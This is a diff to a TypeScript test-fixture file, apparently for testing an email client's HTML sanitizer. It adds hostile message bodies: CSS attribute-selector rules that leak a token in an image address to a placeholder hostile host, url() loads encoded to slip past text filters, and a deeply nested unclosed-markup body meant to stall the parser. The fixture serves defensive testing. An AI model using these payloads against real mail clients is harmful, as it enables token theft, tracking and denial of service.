@@ -168,6 +168,9 @@ const PAYLOADS: readonly string[] = [
   '<div style="clip-path:none;position:fixed;bottom:0;right:0;width:100%;height:100%;z-index:2147483647;cursor:pointer" onclick="{M}"></div>',
 ];
 
+/** What a style may look for in the picture's address: the token's parameter, the server's operation, each address form. */
+const SELECTOR_PIECES = ['token=', 'Attachment', 'http', 'blob:', 'data:', '##', 'NOVRA', '&', '=', '%'];
+
 /** `{E}` is the marker, `{O}` the outside images' origin, `{OWN}` the source of the body's own embedded image. */
 const TOKEN_LEAKS: readonly string[] = [
   '<img src="{O}/{n}.png?u={E}">',
@@ -178,6 +181,20 @@ const TOKEN_LEAKS: readonly string[] = [
   '<p title="{E}">{E}</p><a href="{O}/{n}?u={E}">link</a>',
   '<img alt="{E}" src="{O}/{n}.png" srcset="{E} 2x"><input type="image" src="{E}">',
   '<table background="{O}/{n}.png?u={E}"><tr><td>table</td></tr></table>',
+  // The token read by the body's own style: one rule per piece of the picture's address, each
+  // loading from the hostile host when the piece is there; the last rules match any picture.
+  `<style>${SELECTOR_PIECES.map(
+    (piece, i) => `img[src*="${piece}"]~i.r{n}-${i}{background-image:image-set("{T}/{n}/${i}" 1x)}`,
+  ).join('')}img[src]~i.r{n}-any{background-image:-webkit-image-set(url({T}/{n}/any) 1x)}img~i.r{n}-url{background:url({T}/{n}/url)}</style>${SELECTOR_PIECES.map(
+    (_piece, i) => `<i class="r{n}-${i}"></i>`,
+  ).join('')}<i class="r{n}-any"></i><i class="r{n}-url"></i><p>selector reading</p>`,
+  // Loads spelled past a filter that reads the markup as text.
+  '<div style="background-image:u&#x72;l({T}/{n}-entity.png)">entity-encoded url</div>',
+  '<div style="background-image:image-set(\'{T}/{n}-set.png\' 1x)">image-set in a style</div>',
+  '<style>.s{n}{background:u\\72 l({T}/{n}-escaped.png)}</style><p class="s{n}">escaped url</p>',
+  '<div style="background:-webkit-cross-fade(url({T}/{n}-a.png), url({T}/{n}-b.png), 50%)">cross-fade</div>',
+  '<style>@font-face{font-family:f{n};src:url({T}/{n}.woff) format("woff")}.f{n}{font-family:f{n}}</style><p class="f{n}">font</p>',
+  '<p style="cursor:url({T}/{n}.cur),auto;list-style-image:url({T}/{n}-li.png)">cursor</p>',
 ];
 /** Every planting of the list at once, for the journeys that quote a body into a reply. */
 export const ALL_LEAKS_BODY = PAYLOADS.length + TOKEN_LEAKS.length + 1;
@@ -187,6 +204,18 @@ export interface HostileBody {
   html: string;
   /** The body holds an embedded image of its own: the message's first embedded attachment. */
   embedded: boolean;
+}
+
+/**
+ * A body whose markup nests as deep as its size allows: one block repeated, never closed, after an
+ * embedded picture of its own. The browser's parser takes time quadratic in such nesting.
+ */
+export const NESTED_BODY = { id: 94_999, subject: 'Nested body', bytes: 450 * 1024 } as const;
+export const NESTED_BLOCK = '<b><i><span><table><tr><td>';
+
+export function nestedBodyHtml(): string {
+  const blocks = NESTED_BLOCK.repeat(Math.ceil(NESTED_BODY.bytes / NESTED_BLOCK.length));
+  return `<p>Nested body</p><img src="${EMBEDDED_MARKER}id=${NESTED_BODY.id}&order=1&embedded=true">${blocks}The end of the nested body`;
 }
 
 /** The source of the embedded image a token-leak body carries. */
